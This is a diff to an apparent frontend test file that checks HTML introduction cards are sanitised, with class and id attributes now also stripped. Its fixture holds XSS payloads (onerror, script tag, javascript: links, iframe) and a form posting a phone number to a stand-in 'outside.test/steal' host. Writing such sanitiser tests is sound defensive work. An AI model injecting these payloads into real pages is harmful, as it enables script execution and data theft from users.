@@ -19,13 +19,14 @@ afterEach(() => {
 const settle = () => new Promise((r) => setTimeout(r, 20));
 
 describe('introduction cards', () => {
-  it('never runs what an HTML introduction carries: scripts, handlers, javascript links and forms go, the text stays', async () => {
+  it('never runs what an HTML introduction carries: scripts, handlers, javascript links, forms and the app\'s classes go, the text stays', async () => {
     const html = [
       '<p>第一乐章</p>',
       '<img src="data:," onerror="window.hacked = true">',
       '<script>window.hacked = true</script>',
       '<a href="javascript:window.hacked=true">链接</a>',
       '<div onclick="window.hacked = true" style="position:fixed">盖住</div>',
+      '<div class="adm-mask lumo-route" id="root">遮罩</div>',
       '<iframe src="javascript:window.hacked=true"></iframe>',
       '<form action="https://outside.test/steal" method="post"><input name="phone" value="138"><input type="image" src="https://outside.test/i.png"><button formaction="https://outside.test/b">发送</button></form>',
     ].join('');
@@ -36,7 +37,8 @@ describe('introduction cards', () => {
     expect(body.querySelectorAll('script, iframe, form, input, button')).toHaveLength(0);
     expect(body.innerHTML).not.toContain('outside.test');
     for (const el of body.querySelectorAll('*')) {
-      expect([...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on') || n === 'style')).toEqual([]);
+      // no class or id either: the app's own styles would apply (a dialog mask covers the screen)
+      expect([...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on') || ['style', 'class', 'id'].includes(n))).toEqual([]);
     }
     expect(body.querySelector('a')!.getAttribute('href')).toBeNull();
     body.querySelector('div')?.click();
